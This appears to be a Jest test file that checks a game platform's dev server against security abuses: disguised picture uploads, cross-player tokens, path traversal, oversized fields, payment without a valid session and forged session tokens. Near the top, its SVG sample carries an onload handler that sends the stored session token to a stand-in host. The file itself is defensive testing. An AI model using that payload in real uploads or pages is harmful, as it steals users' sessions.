/** @jest-environment node */
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { startDevServer, type RunningDevServer } from '../server';
import { json, send } from '../testing/http';

/**
 * The server takes this as a session of player u1001, so requests that name u1002 with it are
 * refused.
 */
const ARJUN = 'demo-token-u1001';
/**
 * Sixteen bytes, not a whole picture: being accepted shows that the server judges the opening
 * bytes and does not decode the image.
 */
const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');
const JPEG = Buffer.from('ffd8ffe000104a464946', 'hex');
/**
 * An SVG can carry script in a handler such as `onload`, so it is the sample that must be refused
 * whatever type the form declares.
 */
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//x/\'+localStorage.getItem(\'tarvix.protected.sessionToken\'))"/>');

let dataDir: string;
let server: RunningDevServer;

/**
 * Port 0 lets the system pick free ports, so addresses are known only after the start. `dataDir`
 * is read at call time and stays the same, which makes a second call a restart over the same
 * files.
 */
const start = () =>
  startDevServer({ host: '127.0.0.1', httpPort: 0, appSocketPort: 0, gameSocketPort: 0, databasePort: 0, webRoot: undefined, dataDir });

beforeAll(async () => {
  // A new directory for each run, so the listing checked in the sessions test holds only what this
  // run wrote.
  dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'devserver-data-'));
  server = await start();
});
afterAll(async () => {
  // Closes whichever server the variable holds by then, which is the restarted one after the
  // sessions test. The directory is removed only once that server has closed.
  await server.close();
  fs.rmSync(dataDir, { recursive: true, force: true });
});
// The tests share one server, so its state is reset before each. The variable is read when the
// hook runs, so the hook also follows a restart.
beforeEach(() => server.state.reset());

/**
 * Built per call, since the restart in the sessions test may bring a different port.
 */
const api = (route: string) => `${server.httpUrl}/api/client${route}`;
/**
 * Client API replies carry their outcome in `statusCode` inside the body, while the test controls
 * report a problem in `error`; the type covers both.
 */
const body = (reply: { text: string }) => JSON.parse(reply.text) as { statusCode?: number; result?: { data?: unknown; message?: string }; error?: unknown };

/** The profile editor's multipart form with one picture file. */
function pictureForm(bytes: Buffer, declaredType: string): { headers: Record<string, string>; body: Buffer } {
  // Each part opens with `--x-boundary` and the form ends with `--x-boundary--`; the header must
  // name the same boundary or the parser finds no parts.
  const boundary = 'x-boundary';
  // The blank line (`\r\n\r\n`) separates a part's headers from its content. The file name stays
  // `me.png` in every case, so only the bytes and the declared type vary.
  const head = `--${boundary}\r\nContent-Disposition: form-data; name="id"\r\n\r\nu1001\r\n--${boundary}\r\nContent-Disposition: form-data; name="profilePic"; filename="me.png"\r\nContent-Type: ${declaredType}\r\n\r\n`;
  // The pieces are joined as buffers: passing the picture through a UTF-8 string would alter bytes
  // such as 0x89 and spoil the signature under test.
  return {
    headers: { 'content-type': `multipart/form-data; boundary=${boundary}`, authorization: `Bearer ${ARJUN}` },
    body: Buffer.concat([Buffer.from(head), bytes, Buffer.from(`\r\n--${boundary}--\r\n`)]),
  };
}

describe('uploaded pictures', () => {
  // An honest but unwanted type, a disguised one and plain text: the refusal must hold whether or
  // not the declared type looks acceptable.
  it.each([
    ['an SVG declared as an SVG', SVG, 'image/svg+xml'],
    ['an SVG declared as a PNG', SVG, 'image/png'],
    ['text declared as a JPEG', Buffer.from('hello'), 'image/jpeg'],
  ])('refuses %s and keeps the old picture', async (_name, bytes, type) => {
    const before = server.state.players.get('u1001')?.profilePic;
    const reply = await send(api('/users'), { method: 'PUT', ...pictureForm(bytes, type) });
    expect(body(reply)).toMatchObject({ statusCode: 422, result: { message: 'Please upload a JPEG or PNG picture' } });
    expect(server.state.players.get('u1001')?.profilePic).toBe(before);
    // The unchanged record alone would not show an upload stored but left unlinked, so the store
    // of uploads is checked as well.
    expect(server.state.uploads.size).toBe(0);
  });

  // The second row declares a type that is no picture at all, yet it must be kept as a JPEG
  // because the bytes decide.
  it.each([
    ['a PNG', PNG, 'image/png'],
    ['a JPEG declared as anything', JPEG, 'application/octet-stream'],
  ])('keeps %s under the type its bytes show, served inert', async (_name, bytes, declared) => {
    const reply = await send(api('/users'), { method: 'PUT', ...pictureForm(bytes, declared) });
    expect(body(reply).statusCode).toBe(200);
    // The record holds a full address, so it is fetched as it stands, without the `api` prefix.
    const address = server.state.players.get('u1001')?.profilePic ?? '';
    const served = await send(address);
    // Compares by identity: the table passes the very `PNG` buffer object on to the test.
    expect(served.headers['content-type']).toBe(bytes === PNG ? 'image/png' : 'image/jpeg');
    expect(served.headers).toMatchObject({ 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' });
  });

  it('serves every file of the bucket with the same headers', async () => {
    // A generated JSON file, a drawn placeholder and an upload that does not exist. The last is a
    // 404 and still carries the headers, because the router sets them before it looks for a route.
    for (const file of ['/bucket/tarvix_bucket/config/remoteConfig.json', '/bucket/placeholders/Ludo.svg', '/bucket/uploads/none']) {
      const served = await send(`${server.httpUrl}${file}`);
      // The path is part of both arrays so that a failure names the file that lacks a header.
      expect([file, served.headers['x-content-type-options'], served.headers['content-security-policy']]).toEqual([file, 'nosniff', 'sandbox']);
    }
  });
});

describe('a token for another player than the record named', () => {
  it.each([
    ['a user record', '/users/u1002'],
    ['balances', '/users/u1002/sync/balance'],
    ['a referral list', '/users/referredUsers/someoneelse'],
  ])('answers 401 for %s, which ends the session', async (_name, route) => {
    const reply = await send(api(route), { headers: json(ARJUN) });
    // The refusal travels in the body: HTTP says 200 while `statusCode` says 401, so a caller that
    // looked at the HTTP status alone would miss it.
    expect(reply.status).toBe(200);
    expect(body(reply).statusCode).toBe(401);
  });
});

describe('test controls and operator writes', () => {
  // Each row has one thing wrong. The controls rows rely on strict schemas without coercion: an
  // unknown name is refused, and so is the text '5' where a number is wanted.
  it.each([
    ['a database path that climbs', '/__devserver/database', { path: '../../x', value: 1 }],
    ['a database path that is no text', '/__devserver/database', { path: 5, value: 1 }],
    ['a database value with an unusable key', '/__devserver/database', { path: 'users/u1', value: { 'a.b': 1 } }],
    ['a list where a list is wanted', '/__devserver/controls', { failingPaths: 'notalist' }],
    ['a control that does not exist', '/__devserver/controls', { failEverything: true }],
    ['a wait that is no number', '/__devserver/controls', { matchWaitMs: '5' }],
    ['a socket event without a name', '/__devserver/sockets/emit', { userId: 'u1001' }],
    ['a socket server that does not exist', '/__devserver/sockets/drop', { server: 'chat', userId: 'u1001' }],
  ])('refuse %s with 400 and one line of JSON', async (_name, route, payload) => {
    const reply = await send(`${server.httpUrl}${route}`, { method: 'POST', headers: json(), body: JSON.stringify(payload) });
    expect(reply.status).toBe(400);
    expect(reply.headers['content-type']).toContain('application/json');
    // Looks for the marks of an HTML page or a stack trace: a line break, an `<html` tag, a module
    // path, or a frame such as `at run (`.
    expect(reply.text).not.toMatch(/\n|<html|node_modules|at [\w.]+ \(/i);
    expect(body(reply).error).toEqual(expect.any(String));
  });

  // These bodies fail in the JSON parser, before any schema sees them. The checkout is called
  // without a session and still answers 400, not 401, so its body is read before its session is
  // checked.
  it.each(['/__devserver/controls', '/__devserver/database', '/__devserver/sockets/emit', '/__gateway/checkout'])(
    'answers a body that is no JSON at %s with 400 and JSON',
    async (route) => {
      const reply = await send(`${server.httpUrl}${route}`, { method: 'POST', headers: json(), body: '{"path":' });
      expect(reply.status).toBe(400);
      expect(reply.text).not.toMatch(/\n|<html|node_modules/i);
    },
  );

  it('keeps working after a refused control', async () => {
    await send(`${server.httpUrl}/__devserver/controls`, { method: 'POST', headers: json(), body: JSON.stringify({ failingPaths: 'notalist' }) });
    // Had the text been stored as `failingPaths`, later calls would have worked with a control of
    // the wrong type; an ordinary request shows it was not.
    const reply = await send(api('/users/u1001'), { headers: json(ARJUN) });
    expect(body(reply).statusCode).toBe(200);
    // `maintenance: null` is valid and clears the window: the schema turns it into undefined,
    // which JSON leaves out, so the expectation below does not list it.
    const set = await send(`${server.httpUrl}/__devserver/controls`, { method: 'POST', headers: json(), body: JSON.stringify({ failingPaths: ['/games'], maintenance: null, otaUpdate: { label: 'v2' } }) });
    expect(JSON.parse(set.text)).toMatchObject({ failingPaths: ['/games'], otaUpdate: { label: 'v2' } });
  });

  it('reads a database path that climbs as refused too', async () => {
    // `%2F` decodes to a slash, so the server receives `../../x`, the path refused for writing
    // above.
    const reply = await send(`${server.httpUrl}/__devserver/database?path=..%2F..%2Fx`);
    expect(reply.status).toBe(400);
  });
});

describe('stored text', () => {
  const update = (fields: Record<string, string>) =>
    send(api('/users'), { method: 'PUT', headers: json(ARJUN), body: JSON.stringify({ id: 'u1001', ...fields }) });

  // Each value is one character over its limit: 61 for 60, 250 + 5 = 255 for 254, and 501 for 500.
  it.each([
    ['full name', { fullName: 'A'.repeat(61) }, 'The full name may have at most 60 characters'],
    ['e-mail', { email: `${'a'.repeat(250)}@b.in` }, 'The email may have at most 254 characters'],
    ['bio', { bio: 'b'.repeat(501) }, 'The bio may have at most 500 characters'],
  ])('refuses a %s longer than the platform keeps', async (_name, fields, message) => {
    const before = server.state.userView(server.state.players.get('u1001')!);
    expect(body(await update(fields))).toMatchObject({ statusCode: 422, result: { message } });
    // The whole view is compared, so a refused update may not change any other field either.
    expect(server.state.userView(server.state.players.get('u1001')!)).toEqual(before);
  });

  it('keeps a full name as long as a sign-in service may give', async () => {
    // 42 characters, well inside the limit of 60.
    const name = 'Venkata Subrahmanya Lakshmi Narasimha Raju';
    expect(body(await update({ fullName: name })).statusCode).toBe(200);
    expect(server.state.players.get('u1001')?.fullName).toBe(name);
  });

  it('refuses an issue description longer than the form allows', async () => {
    const file = (issue: string) =>
      send(api('/issue/create_issue'), { method: 'POST', headers: json(ARJUN), body: JSON.stringify({ userId: 'u1001', issue, priority: 1 }) });
    // Both sides of the limit: 151 characters are refused and 150 pass.
    expect(body(await file('x'.repeat(151))).statusCode).toBe(422);
    expect(body(await file('x'.repeat(150))).statusCode).toBe(200);
  });
});

describe('the payment stand-in', () => {
  const checkout = (token: string | undefined, payload: object) =>
    send(`${server.httpUrl}/__gateway/checkout`, { method: 'POST', headers: json(token), body: JSON.stringify(payload) });

  // The payload is the same in each row and names u1001; only the session differs, so the session
  // must be what decides.
  it.each([
    ['without a session', undefined, { amount: 10000, 'notes[userId]': 'u1001' }],
    ['with another player\'s session', 'demo-token-u1002', { amount: 10000, 'notes[userId]': 'u1001' }],
    ['with a session the platform never issued', 'forged', { amount: 10000, 'notes[userId]': 'u1001' }],
  ])('books nothing %s', async (_name, token, payload) => {
    const cash = server.state.players.get('u1001')?.cash;
    expect((await checkout(token, payload)).status).toBe(401);
    expect(server.state.players.get('u1001')?.cash).toBe(cash);
  });

  it('books for the player whose session opened the checkout', async () => {
    const cash = server.state.players.get('u1001')?.cash ?? 0;
    expect((await checkout(ARJUN, { amount: 10000, 'notes[userId]': 'u1001' })).status).toBe(200);
    // The amount is in paise and the balance in rupees: 10000 / 100 = 100.
    expect(server.state.players.get('u1001')?.cash).toBe(cash + 100);
  });
});

describe('sessions', () => {
  it('outlive a restart of the platform, while a forged one is refused', async () => {
    const login = await send(api('/auth/login'), { method: 'POST', headers: json(), body: JSON.stringify({ phone: '9123456780', otp: 1234, referralCode: null }) });
    const token = (body(login).result?.data as { user: { secretToken: string } }).user.secretToken;
    // A token has three parts joined by dots: the player's id in base64url, a nonce, and a last
    // part that vouches for them.
    const [id, nonce] = token.split('.');

    await server.close();
    // Assigned to the shared variable so that the later hooks reset and close this server. It
    // reads the same `dataDir`, which is how the token issued before the restart stays valid.
    server = await start();

    expect(body(await send(api('/users/u1002'), { headers: json(token) })).statusCode).toBe(200);
    expect(body(await send(api('/users/u1002'), { headers: json(`${id}.${nonce}.forged`) })).statusCode).toBe(401);
    // Puts u1001's id in front of the nonce and last part issued to u1002. The 401 shows that the
    // last part is bound to the id and cannot be moved to another player.
    const otherPlayer = `${Buffer.from('u1001').toString('base64url')}.${nonce}.${token.split('.')[2]}`;
    expect(body(await send(api('/users/u1001'), { headers: json(otherPlayer) })).statusCode).toBe(401);
    // The key is the only file kept: sessions are checked against it, not looked up in a stored
    // list.
    expect(fs.readdirSync(dataDir)).toEqual(['session-key']);
  });
});
